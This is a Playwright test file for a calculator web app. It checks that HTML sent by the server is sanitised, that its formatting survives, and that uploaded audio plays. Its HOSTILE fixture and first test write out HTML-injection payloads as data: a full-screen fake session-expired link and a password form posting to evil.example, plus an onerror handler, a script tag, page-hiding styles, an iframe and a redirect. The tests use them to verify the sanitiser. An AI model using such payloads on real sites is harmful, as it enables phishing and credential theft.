// Formatted server text in the browser: whatever it holds stays inside its box, and the formatting
// it needs is drawn. The calculator's working shows it; notices, articles and reports use the same box.
import type { Page } from '@playwright/test'
import { expect, screen, shot, signIn, test } from './fixtures'

// A 2 x 2 red PNG.
const PNG = 'iVBORw0KGgoAAAANSUhEUgAAAAIAAAACCAIAAAD91JpzAAAAFklEQVR4nGP8z8DAwMDAxMDAwMAAAA4IAQH8LwR2AAAAAElFTkSuQmCC'

/**
 * Each piece tries another way out of the box: fixed and absolute positioning, a page-wide style
 * sheet, a password form, a class name of the app's own component library, style elements nested
 * in SVG and MathML, an event handler, a frame, a redirect and a changed base address. The link's
 * text is also what `computeWith` waits for by default, so that text has to survive.
 */
const HOSTILE = [
  '<p>第一步：计费额 × 费率</p>',
  '<a href="https://evil.example/login" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff;color:#c00;font-size:28px;display:flex;align-items:center">会话已过期，请点击重新登录</a>',
  '<style>body{visibility:hidden}</style>',
  '<form action="https://evil.example/steal" method="post"><p>请重新输入密码</p><input type="password" name="pw"><button type="submit">登录</button></form>',
  '<div class="van-overlay">遮罩</div>',
  '<div style="position:absolute;top:-400px;left:0;width:375px;height:1400px;background:#000;margin-top:-900px">黑幕</div>',
  '<table style="position:fixed;inset:0"><tr><td>格</td></tr></table>',
  '<svg><style>*{display:none!important}</style></svg><math><style>*{display:none}</style></math>',
  '<img src="x" onerror="window.hacked=1"><iframe src="https://evil.example/"></iframe><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">',
].join('')

/**
 * The last formatting test counts and measures exactly this markup: one line break, two list
 * items, four table cells and a picture with a natural width of 2. A change here needs the same
 * change in its expected values.
 */
const FORMATTED = [
  '<p style="text-align:center"><b>合计</b> <i>斜体</i> <font color="#ff0000">红字</font> <span style="background-color:#ffff00">黄底</span><br>第二行</p>',
  '<ul><li>甲项</li><li>乙项</li></ul><blockquote>引用一段</blockquote>',
  '<table border="1"><tbody><tr><th>项目</th><th>金额</th></tr><tr><td>代理费</td><td>100.00</td></tr></tbody></table>',
  `<img alt="图" src="data:image/png;base64,${PNG}" width="40">`,
].join('')

/** Computes on the first calculator with a reply whose working is `text`, shown once `shows` is seen. */
async function computeWith(phone: Page, text: string, shows = '会话已过期，请点击重新登录') {
  // The route has to be in place before the tap on compute. It answers instead of the server, so
  // `text` reaches the page exactly as given.
  await phone.route('**/newfan.php?action=calculator_js', (route) => route.fulfill({ contentType: 'application/json', body: JSON.stringify({ data: { num: '1', zk: '1', text } }) }))
  await signIn(phone)
  await screen(phone, 'index1').locator('[data-test=tile-计算器]').click()
  const page = screen(phone, 'calculator')
  await page.locator('[data-test=xiangmu]').selectOption('2')
  // An amount is needed because the calculator refuses to compute without one. Its size does not
  // matter, as the reply is fixed.
  await page.locator('[data-test=money]').fill('5')
  await page.locator('[data-test=compute]').click()
  // Waiting for the text means that callers can inspect the box at once.
  await expect(page.locator('[data-test=working]')).toContainText(shows)
  return page
}

test('the working is shown sanitised: no script and no event handler reach the page', async ({ phone }) => {
  // This text lacks the link that is waited for by default, so 合计 is named instead.
  const page = await computeWith(phone, '<p>步骤</p><img src="x" onerror="window.hacked=1"><script>window.hacked=2</script><b>合计</b>', '合计')
  const working = page.locator('[data-test=working]')
  await expect(working.locator('b')).toHaveText('合计')
  await expect(working.locator('p')).toHaveText('步骤')
  expect(await working.locator('script').count()).toBe(0)
  // The picture itself must remain: `getAttribute` waits for an element, so a removed one would
  // fail here as well. Only its handler has to be gone.
  expect(await working.locator('img').getAttribute('onerror')).toBeNull()
  // A value of 1 would come from the handler and 2 from the script; undefined means that neither
  // ran.
  expect(await phone.evaluate(() => (window as unknown as { hacked?: number }).hacked)).toBeUndefined()
})

test('hostile working text covers, hides and restyles nothing outside its box, and carries no form', async ({ phone }) => {
  const page = await computeWith(phone, HOSTILE + FORMATTED)
  const working = page.locator('[data-test=working]')
  await working.scrollIntoViewIfNeeded()

  expect(await phone.evaluate(() => [getComputedStyle(document.body).visibility, getComputedStyle(document.documentElement).visibility])).toEqual(['visible', 'visible'])
  expect(await working.locator('style, form, input, button, select, textarea, iframe, meta, base, svg, math, script').count()).toBe(0)
  expect(await phone.evaluate(() => Array.from(document.querySelectorAll('style')).some((s) => /visibility|display:\s*none/.test(s.textContent ?? '')))).toBe(false)
  expect(await working.evaluate((box) => Array.from(box.querySelectorAll('*')).map((el) => getComputedStyle(el).position).filter((p) => p !== 'static'))).toEqual([])
  expect(await phone.evaluate(() => (window as unknown as { hacked?: number }).hacked)).toBeUndefined()

  // Across the whole screen, whatever is on top at a point outside the box is the app's own.
  const escaped = await working.evaluate((box) => {
    const r = box.getBoundingClientRect()
    const out: string[] = []
    for (let x = 5; x < innerWidth; x += 20) {
      for (let y = 5; y < innerHeight; y += 20) {
        const inside = x >= r.left && x <= r.right && y >= r.top && y <= r.bottom
        const el = document.elementFromPoint(x, y)
        if (!inside && el && box.contains(el)) out.push(`${x},${y}:${el.tagName}`)
      }
    }
    return out
  })
  expect(escaped).toEqual([])
  await expect(page.locator('[data-test=compute]')).toBeVisible()
  await expect(phone.locator('.shell__window:not(.shell__window--covered) [data-tab="4"]')).toBeVisible()
  await shot(phone, 'safe-html-hostile')

  // The link opens outside the app; the app stays on the calculator.
  const before = phone.url()
  const opened = phone.context().waitForEvent('page')
  await working.locator('a', { hasText: '会话已过期' }).click()
  const popup = await opened
  expect(popup).not.toBe(phone)
  expect(phone.url()).toBe(before)
  await expect(page.locator('[data-test=working]')).toBeVisible()
  await popup.close()
})

test('working text keeps its bold, italics, colours, alignment, line breaks, lists, quotes, tables and pictures', async ({ phone }) => {
  // `computeWith` waits for this sentence, so it is put in front. Its paragraph has no style
  // attribute, which lets `p[style]` below pick the centred one.
  const page = await computeWith(phone, '<p>会话已过期，请点击重新登录</p>' + FORMATTED)
  const working = page.locator('[data-test=working]')
  await working.scrollIntoViewIfNeeded()
  const drawn = await working.evaluate((box) => {
    // A missing element gives null, so the comparison at the end shows which piece of formatting
    // was lost instead of stopping at the first.
    const css = (sel: string, prop: string) => {
      const el = box.querySelector(sel)
      return el ? getComputedStyle(el).getPropertyValue(prop) : null
    }
    const img = box.querySelector('img')
    return {
      bold: css('b', 'font-weight'),
      italic: css('i', 'font-style'),
      red: css('font', 'color'),
      yellow: css('span', 'background-color'),
      align: css('p[style]', 'text-align'),
      breaks: box.querySelectorAll('br').length,
      items: box.querySelectorAll('ul li').length,
      bullets: css('ul li', 'list-style-type'),
      quote: box.querySelector('blockquote')?.textContent,
      cells: box.querySelectorAll('td, th').length,
      picture: img ? [img.complete, img.naturalWidth] : null,
    }
  })
  // Computed styles come in the browser's own form: #ff0000 reads as rgb(255, 0, 0) and bold as
  // 700. The picture's 2 is its natural width, not the 40 of its attribute, and proves that the
  // data was decoded.
  expect(drawn).toEqual({ bold: '700', italic: 'italic', red: 'rgb(255, 0, 0)', yellow: 'rgb(255, 255, 0)', align: 'center', breaks: 1, items: 2, bullets: 'disc', quote: '引用一段', cells: 4, picture: [true, 2] })
  await shot(phone, 'safe-html-formatted')
})

/** A short silent WAV: 8 kHz, 8 bit, mono. */
function wav(seconds: number): Buffer {
  // One byte per sample: 1.5 seconds make 12,000 samples and a buffer of 12,044 bytes with the
  // 44-byte header. The fill value 0x80 is the midpoint of unsigned 8-bit sound, hence silence.
  const samples = Math.round(8000 * seconds)
  const b = Buffer.alloc(44 + samples, 0x80)
  b.write('RIFF', 0, 'latin1')
  // The RIFF size leaves out the first eight bytes: 12,044 - 8 = 12,036 for 1.5 seconds.
  b.writeUInt32LE(36 + samples, 4)
  b.write('WAVEfmt ', 8, 'latin1')
  b.writeUInt32LE(16, 16)
  b.writeUInt16LE(1, 20)
  b.writeUInt16LE(1, 22)
  b.writeUInt32LE(8000, 24)
  // Bytes per second: 8000 samples x 1 channel x 1 byte. It must change along with the rate, the
  // channels or the sample width.
  b.writeUInt32LE(8000, 28)
  b.writeUInt16LE(1, 32)
  b.writeUInt16LE(8, 34)
  b.write('data', 36, 'latin1')
  b.writeUInt32LE(samples, 40)
  return b
}

test('an uploaded talk is served with its type and plays in the browser', async ({ phone, server }) => {
  const form = new FormData()
  form.append('file', new Blob([new Uint8Array(wav(1.5))], { type: 'audio/wav' }), '例会.wav')
  const reply = (await (await fetch(`${server.url}newfan.php?action=file_upload`, { method: 'POST', body: form })).json()) as { data: { url: string } }
  // `server.url` ends in a slash, so a leading one in the reply is dropped to avoid doubling it.
  const address = server.url + reply.data.url.replace(/^\//, '')
  const served = await phone.request.get(address)
  // With `nosniff` the browser goes by the declared type, so playback depends on that type being
  // right.
  expect([served.headers()['content-type'], served.headers()['x-content-type-options']]).toEqual(['audio/wav', 'nosniff'])
  const duration = await phone.evaluate(
    (src) =>
      new Promise<number>((resolve, reject) => {
        const audio = new Audio()
        // The duration is known once the metadata has loaded, so the sound need not be played
        // through. An error rejects the promise and fails the test at once.
        audio.onloadedmetadata = () => resolve(audio.duration)
        audio.onerror = () => reject(new Error('no playback'))
        audio.src = src
      }),
    address,
  )
  // One decimal digit allows a difference of less than 0.05 seconds.
  expect(duration).toBeCloseTo(1.5, 1)
})
